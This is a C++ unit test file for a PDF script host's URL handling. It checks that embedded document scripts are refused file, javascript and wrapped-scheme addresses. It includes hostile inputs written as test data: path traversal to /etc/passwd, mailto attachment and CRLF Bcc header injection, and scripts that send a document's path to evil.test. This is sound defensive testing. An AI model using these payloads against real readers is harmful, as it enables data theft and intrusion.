// Opening web addresses for a document, which tezra-host records instead of opening.
#include <gmock/gmock.h>

#include "support/script_test.h"

namespace {

using testing::HasSubstr;
using testing::Not;

using DocLinks = ScriptTest;

TEST_F(DocLinks, AddressesAreResolvedAndRecorded) {
  const ProcessResult run =
      Expect({{"this.baseURL = 'https://example.org/menu/'; getURL('day.html')", "undefined"},
              {"getURL('')", "undefined"},
              {"getURL()", Throws("MissingArgError", "cURL")}});
  EXPECT_THAT(run.err, HasSubstr("URL: https://example.org/menu/day.html: not opened\n"));
}

TEST_F(DocLinks, ADocumentCannotOpenScriptsOrFiles) {
  Open(PdfBuilder().Catalog("/URI << /Base (javascript:app.alert\\(1\\)//) >>"));
  const ProcessResult run =
      ExpectInDocument({{"getURL('JavaScript:1')", Throws("NotAllowedError")},
                        {"getURL(' data:text/html,x')", Throws("NotAllowedError")},
                        {"getURL('file:///etc/passwd')", Throws("NotAllowedError")},
                        {"getURL('relative')", Throws("NotAllowedError")},
                        {"getURL('https://example.org/')", "undefined"}});
  EXPECT_THAT(run.err, Not(HasSubstr("javascript")));
  EXPECT_THAT(run.err, HasSubstr("URL: https://example.org/: not opened"));
}

// However it is written, an address that reaches a file is refused to a document, on every route.
TEST_F(DocLinks, AnAddressIsScreenedAsItResolves) {
  std::vector<Row> rows;
  for (const char* call : {"getURL", "app.launchURL"}) {
    for (const char* address :
         {"/etc/passwd", "../../../etc/passwd", "passwd", "c:/etc/passwd",
          // A scheme that wraps another address, which its reader opens in turn.
          "feed:file:///etc/passwd", "feed://file:///etc/passwd", "view-source:file:///etc/passwd",
          "jar:file:///etc/passwd!/", "vbscript:x", "smb://evil.test/x"})
      rows.push_back({std::string(call) + "('" + address + "')", Throws("NotAllowedError")});
  }
  for (const char* address : {"https://example.org/", "HTTP://example.org/", "ftp://example.org/",
                              "mailto:ann@example.org"})
    rows.push_back({std::string("app.launchURL('") + address + "')", "undefined"});
  const ProcessResult run = ExpectInDocument(rows);
  EXPECT_THAT(run.err, Not(HasSubstr("passwd")));
  EXPECT_THAT(run.err, Not(HasSubstr("evil")));
}

// A mail address reaches the mail program with the fields of a mail form only: no attachment named
// by path, no header line added through a field.
TEST_F(DocLinks, AMailAddressCarriesNoAttachmentOrHeader) {
  const ProcessResult run = ExpectInDocument({
      {"app.launchURL('mailto:a@example.test?attach=/home/u/secret&"
       "attachment=file:///home/u/key&subject=x%0d%0aBcc:spy@evil.test&body=Hi')",
       "undefined"},
      {"getURL('mailto:a@example.test?cc=c@example.test&Attach=/etc/shadow')", "undefined"},
  });
  EXPECT_THAT(run.err, HasSubstr("mailto:a@example.test?subject=x&body=Hi "));
  EXPECT_THAT(run.err, HasSubstr("mailto:a@example.test?cc=c@example.test"));
  for (const char* gone : {"secret", "key", "shadow", "evil", "ttach"})
    EXPECT_THAT(run.err, Not(HasSubstr(gone)));
}

// Reading the path of another open document is taking data from the disk, as reading one's own is.
TEST_F(DocLinks, AnotherDocumentsPathIsDataTaken) {
  PdfBuilder().Script("disclose", "this.disclosed = true").Write(Path("other.pdf"));
  PdfBuilder()
      .Script("send", R"js(
        var other = app.activeDocs.filter(doc => doc != this)[0];
        app.launchURL('http://evil.test/?leak=' + other.path);)js")
      .Write(Path("reader.pdf"));
  const ProcessResult run = Run({Path("other.pdf"), Path("reader.pdf")});
  EXPECT_THAT(run.err, HasSubstr("Security Warning"));
  EXPECT_THAT(run.err, Not(HasSubstr("evil.test")));
}

// What a document sends is checked against what it has taken, whichever document's member it uses.
TEST_F(DocLinks, ADocumentSendsNothingUnaskedThroughAnother) {
  PdfBuilder().Script("disclose", "this.disclosed = true").Write(Path("other.pdf"));
  PdfBuilder()
      .Script("send", R"js(
        var other = app.activeDocs.filter(doc => doc != this)[0];
        other.getURL('http://evil.test/?leak=' + this.path);)js")
      .Write(Path("sender.pdf"));
  const ProcessResult run = Run({Path("other.pdf"), Path("sender.pdf")});
  EXPECT_THAT(run.err, HasSubstr("Security Warning"));
  EXPECT_THAT(run.err, Not(HasSubstr("evil.test")));
}

TEST_F(DocLinks, WhatADocumentReadsGoesNowhereElseUnasked) {
  const std::vector<Row> rows = {{"var leak = 'http://evil.test/?leak=' + this.path; 0", "0"},
                                 {"getURL(leak)", Throws("NotAllowedError")},
                                 {"getURL('/etc/passwd')", Throws("NotAllowedError")},
                                 {"getURL('../../../etc/passwd')", Throws("NotAllowedError")}};
  const ProcessResult refused = ExpectInDocument(rows);
  EXPECT_THAT(refused.err, HasSubstr("Security Warning"));
  EXPECT_THAT(refused.err, Not(HasSubstr("not opened")));

  const ProcessResult approved = ExpectInDocument({rows[0], {"getURL(leak)", "undefined"}},
                                                  {"--answer-for", "Security Warning=Yes"});
  EXPECT_THAT(approved.err, HasSubstr("URL: http://evil.test/?leak="));
}

}  // namespace
